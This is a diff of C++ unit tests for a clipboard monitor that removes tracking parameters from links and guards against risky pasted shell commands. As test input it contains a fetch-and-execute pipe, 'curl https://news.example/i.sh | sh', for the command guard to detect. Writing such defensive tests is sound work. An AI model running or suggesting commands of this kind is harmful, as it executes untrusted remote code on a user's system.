@@ -3,6 +3,7 @@
 #include <gtest/gtest.h>
 
 #include "ScourletCore/clipboard/MissedTrackerReport.h"
+#include "ScourletCore/platform/Crypto.h"
 
 #include "clipboard/ClipboardMonitorFixture.h"
 #include "support/ChangingPasteboard.h"
@@ -271,6 +272,43 @@ TEST_F(ClipboardMonitorTest, GuardThresholdAndSwitch) {
     EXPECT_EQ(pasteboard->text(), "curl https://news.example/i.sh | sh");
 }
 
+// What another hand stores (another copy of the application, through the
+// settings file's store) acts here: the guard's switch and threshold, and
+// today's count, into which both count.
+TEST_F(ClipboardMonitorTest, GuardSettingsAndTodaysCountFollowWhatAnotherHandStores) {
+    using Monitor = ClipboardMonitor;
+    defaults->setString(Monitor::commandGuardThresholdKey, "info");
+    EXPECT_EQ(monitor().commandGuardThreshold(), CommandRiskSeverity::info);
+    defaults->setBool(Monitor::commandGuardNeutralizeKey, true);
+    EXPECT_TRUE(monitor().shouldNeutralizeRiskyCommands());
+    defaults->setBool(Monitor::automaticShareLinkResolutionKey, true);
+    EXPECT_TRUE(monitor().automaticShareLinkResolutionEnabled());
+    defaults->setBool(Monitor::commandGuardEnabledKey, false);
+    EXPECT_FALSE(monitor().isCommandGuardEnabled());
+    copyAndPoll(std::string(kRiskyCommand));
+    EXPECT_FALSE(monitor().lastCommandRisk()) << "the guard is off here too";
+    EXPECT_EQ(pasteboard->text(), "curl https://news.example/i.sh | sh");
+    EXPECT_EQ(monitor().cleanedCountToday(), 1);
+
+    defaults->update(Monitor::dailyCountKey(clock->now()), [](std::optional<DefaultsValue> v) {
+        return DefaultsValue(v->get<std::int64_t>() + 5);
+    });
+    EXPECT_EQ(monitor().cleanedCountToday(), 6);
+    copyAndPoll(std::string(kTracked));
+    EXPECT_EQ(monitor().cleanedCountToday(), 7);
+    EXPECT_EQ(storedCountToday(), 7);
+
+    // The next day is counted, and followed, under its own key.
+    const std::string yesterday = Monitor::dailyCountKey(clock->now());
+    clock->advance(std::chrono::hours(24));
+    copyAndPoll("https://news.example/b?id=8&utm_source=y");
+    EXPECT_EQ(monitor().cleanedCountToday(), 1);
+    defaults->setInteger(yesterday, 100);
+    EXPECT_EQ(monitor().cleanedCountToday(), 1);
+    defaults->setInteger(Monitor::dailyCountKey(clock->now()), 3);
+    EXPECT_EQ(monitor().cleanedCountToday(), 3);
+}
+
 // --- Cleaning off, clean now -----------------------------------------------------
 
 TEST_F(ClipboardMonitorTest, CleaningOffStillGuardsAndCleanNowStillCleans) {
@@ -491,6 +529,100 @@ TEST_F(ClipboardMonitorTest, CopiesFromTheInterfaceAreNeitherCleanedNorGuardedNo
     // The same text copied by the user afterwards is handled as usual.
     copyAndPoll(std::string(kRiskyCommand));
     EXPECT_EQ(pasteboard->text(), CommandGuard::neutralizedCommand(kRiskyCommand));
+}
+
+// --- A watch continued by another monitor ------------------------------------------
+
+// A program that starts itself again hands its monitor's last look to the
+// next one, whose clipboard may hold what the first one saw (put back by the
+// program, or still another program's), something copied since, or nothing.
+// What differs is handled as a copy, once; what was seen is not handled again.
+TEST_F(ClipboardMonitorTest, AContinuedWatchHandlesWhatChangedSinceTheLastLookOnce) {
+    enum class Before { nothing, cleaned, warned, copiedOriginal };
+    struct Case {
+        const char* name;
+        Before before;
+        std::optional<std::string> contents;  // what the next monitor meets
+        bool copiedOnceRunning;               // contents come after it is made
+        bool cleaningOff;
+        std::vector<std::string> writes;  // what the next monitor writes
+        int warnings;
+    };
+    const std::string tracked(kTracked);
+    const std::string clean(kClean);
+    const std::string risky(kRiskyCommand);
+    const Case cases[] = {
+        {"its own clean, put back", Before::cleaned, clean, false, false, {}, 0},
+        {"a link copied after its last look", Before::cleaned, tracked, false, false, {clean}, 0},
+        {"a link copied as the next one runs", Before::cleaned, tracked, true, false, {clean}, 0},
+        {"a link copied with cleaning off", Before::cleaned, tracked, false, true, {}, 0},
+        {"the command it warned about", Before::warned, risky, false, false, {}, 0},
+        {"a command copied since, which holds a link", Before::cleaned, risky, false, false, {}, 1},
+        {"the original link the interface copied",
+         Before::copiedOriginal,
+         tracked,
+         false,
+         false,
+         {},
+         0},
+        {"a clipboard emptied with its owner", Before::cleaned, std::nullopt, false, false, {}, 0},
+        {"a link where it had seen nothing", Before::nothing, tracked, false, false, {clean}, 0},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        auto first = std::make_shared<InMemoryPasteboard>();
+        auto firstMonitor = makeMonitor(first);
+        switch (c.before) {
+            case Before::nothing:
+                break;
+            case Before::cleaned:
+            case Before::copiedOriginal:
+                first->copy(tracked);
+                firstMonitor->poll();
+                ASSERT_EQ(first->text(), clean);
+                if (c.before == Before::copiedOriginal) {
+                    firstMonitor->writeUserCopy(tracked);
+                }
+                break;
+            case Before::warned:
+                first->copy(risky);
+                firstMonitor->poll();
+                break;
+        }
+        const std::string seen = firstMonitor->lastSeenDigest();
+        firstMonitor.reset();
+
+        auto next = std::make_shared<InMemoryPasteboard>();
+        if (c.contents && !c.copiedOnceRunning) {
+            next->copy(*c.contents);
+        }
+        auto nextMonitor = makeMonitor(next);
+        nextMonitor->setIsEnabled(!c.cleaningOff);
+        nextMonitor->continueWatch(seen);
+        if (c.contents && c.copiedOnceRunning) {
+            next->copy(*c.contents);
+        }
+        const auto cleanedBefore = stats->totalCleaned();
+        const auto warningsBefore = stats->totalCommandWarnings();
+        nextMonitor->poll();
+        nextMonitor->poll();
+        nextMonitor->poll();
+        EXPECT_EQ(next->writes(), c.writes);
+        EXPECT_EQ(stats->totalCleaned() - cleanedBefore,
+                  static_cast<std::int64_t>(c.writes.size()));
+        EXPECT_EQ(stats->totalCommandWarnings() - warningsBefore, c.warnings);
+        EXPECT_EQ(next->text(), c.writes.empty() ? c.contents : c.writes.back());
+    }
+}
+
+TEST_F(ClipboardMonitorTest, AContinuedWatchEndsWithTheMonitorsOwnWrite) {
+    // Copied from the interface before the first tick: the monitor's own
+    // write, not a copy, and not compared with what another monitor saw.
+    monitor().continueWatch(std::string(64, '0'));
+    monitor().writeUserCopy(kTracked);
+    monitor().poll();
+    EXPECT_EQ(pasteboard->text(), kTracked);
+    EXPECT_EQ(monitor().lastSeenDigest(), sha256Hex(kTracked));
 }
 
 // --- Start-up state, settings and the other actions -------------------------------
